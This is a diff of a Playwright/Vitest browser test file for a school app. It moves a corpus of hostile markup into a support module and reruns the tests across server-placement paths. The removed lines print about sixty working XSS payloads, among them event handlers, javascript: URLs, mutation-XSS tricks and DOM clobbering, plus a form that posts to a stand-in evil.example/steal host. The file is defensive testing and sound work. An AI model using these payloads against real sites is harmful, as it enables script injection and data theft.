@@ -1,7 +1,20 @@
 import type { Page, Request } from "playwright-core";
-import { describe, expect, test } from "vitest";
+import { afterEach, beforeEach, describe, expect, test } from "vitest";
 import type { EndpointName } from "../../src/core/requests/endpoints";
-import { demo, moveTo, NEUTRAL, openLogin, pathOf, schoolUrl, signIn, usePhone } from "./browser";
+import { addresses, EVIL, vectors } from "../support/hostile-markup";
+import {
+  demo,
+  forcePlacement,
+  moveTo,
+  NEUTRAL,
+  openLogin,
+  PLACEMENT_PATHS,
+  pathOf,
+  placementSaid,
+  schoolUrl,
+  signIn,
+  usePhone,
+} from "./browser";
 
 /**
  * Hostile markup in every field a screen shows from the school. Each payload would call the
@@ -11,87 +24,6 @@ import { demo, moveTo, NEUTRAL, openLogin, pathOf, schoolUrl, signIn, usePhone }
  */
 
 const phone = usePhone();
-
-const EVIL = "https://evil.example";
-
-/** The corpus: one hostile piece of markup each. */
-const vectors: readonly string[] = [
-  // Scripts and handlers of every kind.
-  `<script>pwned()</script>`,
-  `<img src="x" onerror="pwned()">`,
-  `<svg onload="pwned()"></svg>`,
-  `<body onload="pwned()">`,
-  `<input autofocus onfocus="pwned()">`,
-  `<details open ontoggle="pwned()"><summary>t</summary></details>`,
-  `<video><source onerror="pwned()"></video>`,
-  `<div onpointerdown="pwned()" onmouseover="pwned()" onclick="pwned()">handlers</div>`,
-  `<style>@keyframes k{from{opacity:1}}</style><div style="animation:k 1ms" onanimationstart="pwned()" onanimationend="pwned()">anim</div>`,
-  `<marquee onstart="pwned()">m</marquee>`,
-  `<button onclick="window['pw'+'ned']()">concat</button>`,
-  // Script addresses in every address attribute.
-  `<a href="javascript:pwned()">j</a>`,
-  `<a href=" JaVaScRiPt:pwned()">case</a>`,
-  `<a href="java&#x09;script:pwned()">tab</a>`,
-  `<a href="javascript&colon;pwned()">colon</a>`,
-  `<a href="data:text/html,&lt;script&gt;pwned()&lt;/script&gt;">data</a>`,
-  `<a href="vbscript:pwned()">vb</a>`,
-  `<iframe src="javascript:pwned()"></iframe>`,
-  `<iframe srcdoc="&lt;script&gt;parent.pwned()&lt;/script&gt;"></iframe>`,
-  `<form action="javascript:pwned()"><button>action</button></form>`,
-  `<form><button formaction="javascript:pwned()">formaction</button></form>`,
-  `<form><input type="submit" formaction="data:text/html,x" value="data formaction"></form>`,
-  `<object data="javascript:pwned()"></object><embed src="javascript:pwned()">`,
-  `<svg><a xlink:href="javascript:pwned()"><text y="20">xlink</text></a></svg>`,
-  `<svg><a href="javascript:pwned()"><text y="20">svg href</text></a></svg>`,
-  `<img usemap="#vm" src="x" width="20" height="20"><map name="vm"><area shape="default" href="javascript:pwned()"></map>`,
-  // Namespace confusion and mutation classics.
-  `<svg><script>pwned()</script></svg>`,
-  `<svg><animate onbegin="pwned()" attributeName="x" dur="1s"></animate></svg>`,
-  `<svg><a><animate attributeName="href" values="javascript:pwned()"></animate><text y="20">anim href</text></a></svg>`,
-  `<svg><foreignObject><img src="x" onerror="pwned()"></foreignObject></svg>`,
-  `<math><mtext><table><mglyph><style><img src="x" onerror="pwned()">`,
-  `<math href="javascript:pwned()">math link</math>`,
-  `<svg></p><style><a id="</style><img src=1 onerror=pwned()>">`,
-  `<noscript><p title="</noscript><img src=x onerror=pwned()>"></noscript>`,
-  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=pwned()>`,
-  `<template><img src="x" onerror="pwned()"></template>`,
-  `"><img src=x onerror=pwned()>`,
-  `</textarea></title></style><script>pwned()</script>`,
-  // Clobbering the document and the window.
-  `<img name="getElementById" src="x"><form name="querySelector"></form><img id="body">`,
-  `<form id="cookie"></form><img name="location" src="x"><a id="defaultView" href="#">dv</a>`,
-  `<a id="pwnedFlag" href="#">flag</a><form name="localStorage"></form><div id="settings"></div>`,
-  // Taking the app away.
-  `<base href="${EVIL}/">`,
-  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
-  `<link rel="stylesheet" href="${EVIL}/sheet.css">`,
-  `<style>@import url(${EVIL}/import.css);</style>`,
-  `<div style="position:fixed;inset:0;z-index:2147483647;background:rgb(200,0,0)">cover</div>`,
-  `<style>header,nav{display:none!important}.app-header{visibility:hidden}</style>`,
-  `<form action="${EVIL}/steal" method="post"><input name="q" value="1"><button>send away</button></form>`,
-  `<a href="#/signout">hash out</a><img usemap="#hm" src="x" width="20" height="20"><map name="hm"><area shape="default" href="#/signout"></map>`,
-  `<a href="${EVIL}/away" target="_top">top</a>`,
-  // Calls the bridge must refuse.
-  `<a data-call-click='{"handler":{"calls":[{"name":"signout","args":[]}]}}' href="#">forged</a>`,
-  `<a href="#" onclick="a(b())">nested</a>`,
-  `<a href="#" onclick="this.form.submit()">form submit</a>`,
-  `<a href="#" onclick="constructor.constructor('pwned()')()">constructor</a>`,
-  `<a href="#" onclick="constructor('pwned()')()">constructor 2</a>`,
-  `<a href="#" onclick="__proto__.pwned()">proto</a>`,
-  `<a href="#" onclick="pwned()">unknown operation</a>`,
-  `<a href="#" onclick="toString()">inherited</a>`,
-];
-
-/** Values a screen may put into an address or a file name rather than into markup. */
-const addresses: readonly string[] = [
-  "javascript:pwned()",
-  " javascript:pwned()",
-  "data:text/html,<script>pwned()</script>",
-  "vbscript:pwned()",
-  "#/signout",
-  `${EVIL}/file`,
-  "../../index.html",
-];
 
 const corpus = [...vectors, ...addresses];
 
@@ -339,13 +271,158 @@ function feedOf(texts: readonly string[]): string {
   return `<?xml version="1.0"?><monthly>${events.join("")}</monthly>`;
 }
 
-describe("hostile markup in every field the school fills", { timeout: 240_000 }, () => {
-  test("fragments: every vector together on each fragment screen, and alone on one of each kind", async () => {
+describe.each(PLACEMENT_PATHS)("server markup placed by %s", (path) => {
+  beforeEach(async () => {
+    await forcePlacement(phone().page, path);
+  });
+  afterEach(() => {
+    expect(placementSaid(phone().consoleLines)).toBe(path);
+  });
+
+  describe("hostile markup in every field the school fills", { timeout: 240_000 }, () => {
+    test("fragments: every vector together on each fragment screen, and alone on one of each kind", async () => {
+      const { page } = phone();
+      const outside = await arm(page);
+      await signIn(page);
+      const found: string[] = [];
+      for (const [screen, endpoint] of fragmentScreens) {
+        found.push(
+          ...(await place(
+            page,
+            { screen, replies: { [endpoint]: joined(vectors) }, label: screen },
+            outside,
+          )),
+        );
+        if (oneByOne.has(screen)) {
+          for (const [index, vector] of vectors.entries()) {
+            const label = `${screen} #${index}`;
+            found.push(
+              ...(await place(page, { screen, replies: { [endpoint]: vector }, label }, outside)),
+            );
+          }
+        }
+        await expectUsable(page, screen);
+      }
+      expect(found).toEqual([]);
+    });
+
+    test("records: each field of each record screen takes every vector in turn", async () => {
+      const { page } = phone();
+      const outside = await arm(page);
+      await signIn(page);
+      const found: string[] = [];
+      for (const [screen, endpoint, count] of recordScreens) {
+        for (let turn = 0; turn < corpus.length; turn++) {
+          const fields = Array.from(
+            { length: count },
+            (_, index) => corpus[(turn + index) % corpus.length] ?? "",
+          );
+          const label = `${screen} turn ${turn}`;
+          found.push(
+            ...(await place(
+              page,
+              { screen, replies: { [endpoint]: fields.join("~") }, label },
+              outside,
+            )),
+          );
+        }
+        await expectUsable(page, screen);
+      }
+      expect(found).toEqual([]);
+    });
+
+    test("lists and feeds: one item or event for each vector, in every member", async () => {
+      const { page } = phone();
+      const outside = await arm(page);
+      await signIn(page);
+      const found: string[] = [];
+      for (const [screen, endpoint, members] of listScreens) {
+        const items = corpus.map((vector) =>
+          Object.fromEntries(members.map((member) => [member, vector])),
+        );
+        found.push(
+          ...(await place(
+            page,
+            { screen, replies: { [endpoint]: JSON.stringify(items) }, label: screen },
+            outside,
+          )),
+        );
+        await expectUsable(page, screen);
+      }
+      for (const [screen, endpoint] of feedScreens) {
+        found.push(
+          ...(await place(
+            page,
+            { screen, replies: { [endpoint]: feedOf(corpus) }, label: `${screen} feed` },
+            outside,
+          )),
+        );
+        // Each event of the month is opened, as a tap on its day would.
+        const navigations: string[] = [];
+        const onNavigation = (frame: import("playwright-core").Frame) => {
+          if (frame === page.mainFrame()) navigations.push(frame.url());
+        };
+        page.on("framenavigated", onNavigation);
+        await page
+          .evaluate(() => {
+            // Each still on the page: a tap on a mark that a redraw has taken away would be none.
+            for (const element of Array.from(document.querySelectorAll("table a"))) {
+              if (element.isConnected)
+                element.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
+            }
+          })
+          .catch((error: Error) => {
+            // The page may replace its script context under a tap; what counts is where it is.
+            if (!/context was destroyed/.test(error.message)) throw error;
+          });
+        await page.waitForLoadState();
+        page.off("framenavigated", onNavigation);
+        const away = navigations.filter((url) => !url.includes(`#/${screen}?`));
+        found.push(...away.map((url) => `${screen} feed taps: moved to ${url}`));
+        expect(page.url(), screen).toContain(`#/${screen}?`);
+        found.push(...(await tapAndInspect(page)).map((what) => `${screen} feed taps: ${what}`));
+        found.push(...outside.splice(0));
+        await expectUsable(page, screen);
+      }
+      expect(found).toEqual([]);
+    });
+
+    test("the session's names: switch records carrying the vectors reach the header of home", async () => {
+      const { page } = phone();
+      const outside = await arm(page);
+      await signIn(page);
+      const found: string[] = [];
+      // The switch record: the name (11), class (2) and section (3) reach the header of every screen.
+      for (let turn = 0; turn < corpus.length; turn++) {
+        const fields = Array.from({ length: 14 }, (_, index) =>
+          [2, 3, 11].includes(index)
+            ? (corpus[(turn + index) % corpus.length] ?? "")
+            : `${1001 + (index === 0 ? 0 : index)}`,
+        );
+        await demo("faults", { endpoint: "switch_api.php", body: fields.join("~") });
+        await moveTo(page, NEUTRAL);
+        await moveTo(page, "switch?stuid=1001");
+        await page.waitForURL(/#\/index$/);
+        await page.getByRole("button", { name: "Menu" }).waitFor();
+        found.push(...(await tapAndInspect(page)).map((what) => `switch turn ${turn}: ${what}`));
+        found.push(...outside.splice(0));
+      }
+      await expectUsable(page, "index");
+      expect(found).toEqual([]);
+    });
+  });
+
+  test("the public screens take the vectors too", async () => {
     const { page } = phone();
     const outside = await arm(page);
-    await signIn(page);
+    await openLogin(page);
     const found: string[] = [];
-    for (const [screen, endpoint] of fragmentScreens) {
+    for (const [screen, endpoint] of [
+      ["about", "aboutus_api.php"],
+      ["courses", "courses_api.php"],
+      ["contactus", "contactus_api.php"],
+      ["enquiry", "enquiry_student.php"],
+    ] as const) {
       found.push(
         ...(await place(
           page,
@@ -353,144 +430,8 @@ describe("hostile markup in every field the school fills", { timeout: 240_000 },
           outside,
         )),
       );
-      if (oneByOne.has(screen)) {
-        for (const [index, vector] of vectors.entries()) {
-          const label = `${screen} #${index}`;
-          found.push(
-            ...(await place(page, { screen, replies: { [endpoint]: vector }, label }, outside)),
-          );
-        }
-      }
-      await expectUsable(page, screen);
+      expect(await page.getByRole("navigation", { name: "School" }).isVisible()).toBe(true);
     }
     expect(found).toEqual([]);
   });
-
-  test("records: each field of each record screen takes every vector in turn", async () => {
-    const { page } = phone();
-    const outside = await arm(page);
-    await signIn(page);
-    const found: string[] = [];
-    for (const [screen, endpoint, count] of recordScreens) {
-      for (let turn = 0; turn < corpus.length; turn++) {
-        const fields = Array.from(
-          { length: count },
-          (_, index) => corpus[(turn + index) % corpus.length] ?? "",
-        );
-        const label = `${screen} turn ${turn}`;
-        found.push(
-          ...(await place(
-            page,
-            { screen, replies: { [endpoint]: fields.join("~") }, label },
-            outside,
-          )),
-        );
-      }
-      await expectUsable(page, screen);
-    }
-    expect(found).toEqual([]);
-  });
-
-  test("lists and feeds: one item or event for each vector, in every member", async () => {
-    const { page } = phone();
-    const outside = await arm(page);
-    await signIn(page);
-    const found: string[] = [];
-    for (const [screen, endpoint, members] of listScreens) {
-      const items = corpus.map((vector) =>
-        Object.fromEntries(members.map((member) => [member, vector])),
-      );
-      found.push(
-        ...(await place(
-          page,
-          { screen, replies: { [endpoint]: JSON.stringify(items) }, label: screen },
-          outside,
-        )),
-      );
-      await expectUsable(page, screen);
-    }
-    for (const [screen, endpoint] of feedScreens) {
-      found.push(
-        ...(await place(
-          page,
-          { screen, replies: { [endpoint]: feedOf(corpus) }, label: `${screen} feed` },
-          outside,
-        )),
-      );
-      // Each event of the month is opened, as a tap on its day would.
-      const navigations: string[] = [];
-      const onNavigation = (frame: import("playwright-core").Frame) => {
-        if (frame === page.mainFrame()) navigations.push(frame.url());
-      };
-      page.on("framenavigated", onNavigation);
-      await page
-        .evaluate(() => {
-          // Each still on the page: a tap on a mark that a redraw has taken away would be none.
-          for (const element of Array.from(document.querySelectorAll("table a"))) {
-            if (element.isConnected)
-              element.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
-          }
-        })
-        .catch((error: Error) => {
-          // The page may replace its script context under a tap; what counts is where it is.
-          if (!/context was destroyed/.test(error.message)) throw error;
-        });
-      await page.waitForLoadState();
-      page.off("framenavigated", onNavigation);
-      const away = navigations.filter((url) => !url.includes(`#/${screen}?`));
-      found.push(...away.map((url) => `${screen} feed taps: moved to ${url}`));
-      expect(page.url(), screen).toContain(`#/${screen}?`);
-      found.push(...(await tapAndInspect(page)).map((what) => `${screen} feed taps: ${what}`));
-      found.push(...outside.splice(0));
-      await expectUsable(page, screen);
-    }
-    expect(found).toEqual([]);
-  });
-
-  test("the session's names: switch records carrying the vectors reach the header of home", async () => {
-    const { page } = phone();
-    const outside = await arm(page);
-    await signIn(page);
-    const found: string[] = [];
-    // The switch record: the name (11), class (2) and section (3) reach the header of every screen.
-    for (let turn = 0; turn < corpus.length; turn++) {
-      const fields = Array.from({ length: 14 }, (_, index) =>
-        [2, 3, 11].includes(index)
-          ? (corpus[(turn + index) % corpus.length] ?? "")
-          : `${1001 + (index === 0 ? 0 : index)}`,
-      );
-      await demo("faults", { endpoint: "switch_api.php", body: fields.join("~") });
-      await moveTo(page, NEUTRAL);
-      await moveTo(page, "switch?stuid=1001");
-      await page.waitForURL(/#\/index$/);
-      await page.getByRole("button", { name: "Menu" }).waitFor();
-      found.push(...(await tapAndInspect(page)).map((what) => `switch turn ${turn}: ${what}`));
-      found.push(...outside.splice(0));
-    }
-    await expectUsable(page, "index");
-    expect(found).toEqual([]);
-  });
-});
-
-test("the public screens take the vectors too", async () => {
-  const { page } = phone();
-  const outside = await arm(page);
-  await openLogin(page);
-  const found: string[] = [];
-  for (const [screen, endpoint] of [
-    ["about", "aboutus_api.php"],
-    ["courses", "courses_api.php"],
-    ["contactus", "contactus_api.php"],
-    ["enquiry", "enquiry_student.php"],
-  ] as const) {
-    found.push(
-      ...(await place(
-        page,
-        { screen, replies: { [endpoint]: joined(vectors) }, label: screen },
-        outside,
-      )),
-    );
-    expect(await page.getByRole("navigation", { name: "School" }).isVisible()).toBe(true);
-  }
-  expect(found).toEqual([]);
 });
